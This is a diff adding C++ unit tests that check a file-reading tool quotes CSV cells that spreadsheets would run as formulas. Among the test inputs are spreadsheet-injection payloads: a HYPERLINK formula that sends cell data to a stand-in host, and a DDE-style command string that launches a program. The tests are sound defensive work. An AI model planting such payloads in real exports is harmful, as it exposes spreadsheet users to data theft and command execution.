@@ -471,6 +471,63 @@ TEST(Reader, UnreadableFile) {
             "1 qxapp: QS-NO.APP: Permission denied\n");
 }
 
+// A spreadsheet takes a cell that begins with = + - @ (or a tab or CR before one) as a formula:
+// by default such a cell gets a leading ', while --csv-exact and JSON keep the bytes.
+TEST(Reader, CsvCellsNeverStartAFormula) {
+  TempDir dir;
+  const struct {
+    std::string text, cell;
+  } cells[] = {
+      {"=HYPERLINK(\"http://e.example/?\"&C2&D2,\"open\")",
+       "'=HYPERLINK(\"http://e.example/?\"&C2&D2,\"open\")"},
+      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+      {"-= QuoRVaX =-", "'-= QuoRVaX =-"},
+      {"'quoted", "'quoted"},
+      {" =1+1", " =1+1"},
+      {"a=1", "a=1"},
+      {"", ""},
+  };
+  std::vector<std::string> names;
+  for (const auto& c : cells) {
+    std::vector<std::string> site(siteN);
+    site[5] = c.text;  // City
+    names.push_back("QS-" + std::to_string(names.size()) + ".APP");
+    put(names.back(), app(site));
+  }
+  const std::string formula = "=1+1.APP";
+  for (const std::string& name : {formula}) {
+    put(name, std::string(siteN, '\xDE'));
+    names.push_back(name);
+  }
+  auto args = [&](std::vector<std::string> v) {
+    v.insert(v.end(), names.begin(), names.end());
+    return v;
+  };
+  const Result guarded = qxapp(args({"--read", "--csv"}));
+  const Result exact = qxapp(args({"--read", "--csv", "--csv-exact"}));
+  const Result json = qxapp(args({"--read", "--json"}));
+  ASSERT_EQ(guarded.status, 0) << guarded.err;
+  ASSERT_EQ(exact.status, 0) << exact.err;
+  ASSERT_EQ(json.status, 0) << json.err;
+  const auto g = splitcsv(guarded.out), e = splitcsv(exact.out);
+  const auto js = lines(json.out);
+  ASSERT_EQ(g.size(), names.size() + 1);
+  ASSERT_EQ(e.size(), names.size() + 1);
+  ASSERT_EQ(js.size(), names.size());
+  EXPECT_EQ(g[0], e[0]);
+  for (std::size_t i = 0; i < std::size(cells); ++i) {
+    SCOPED_TRACE(cells[i].text);
+    EXPECT_EQ(g[i + 1][3 + 5], cells[i].cell);
+    EXPECT_EQ(e[i + 1][3 + 5], cells[i].text);
+    EXPECT_EQ(Json::parse(js[i])["fields"]["city"]["value"], cells[i].text);
+  }
+  const std::size_t files = std::size(cells);
+  EXPECT_EQ(g[files + 1][0], "'" + formula);
+  EXPECT_EQ(e[files + 1][0], formula);
+}
+
 TEST(Reader, CsvTakesOneKindACall) {
   TempDir dir;
   put("QS-A.APP", std::string(siteN, '\xDE'));
@@ -518,6 +575,12 @@ TEST(Reader, CommandLine) {
        "qxapp: --json and --csv cannot be used together\nTry 'qxapp --help'.\n"},
       {{"--read", "-j", "x"}, 2, "qxapp: unknown option '-j'\nTry 'qxapp --help'.\n"},
       {{"--csv", "x"}, 2, "qxapp: --csv goes with --read\nTry 'qxapp --help'.\n"},
+      {{"--read", "--csv-exact", "x"},
+       2,
+       "qxapp: --csv-exact goes with --csv\nTry 'qxapp --help'.\n"},
+      {{"--read", "--json", "--csv-exact", "x"},
+       2,
+       "qxapp: --csv-exact goes with --csv\nTry 'qxapp --help'.\n"},
       {{"--read", "--", "-j"}, 1, "qxapp: -j: No such file or directory\n"},
       {{"--read", "-"}, 1, "qxapp: -: No such file or directory\n"},
   };
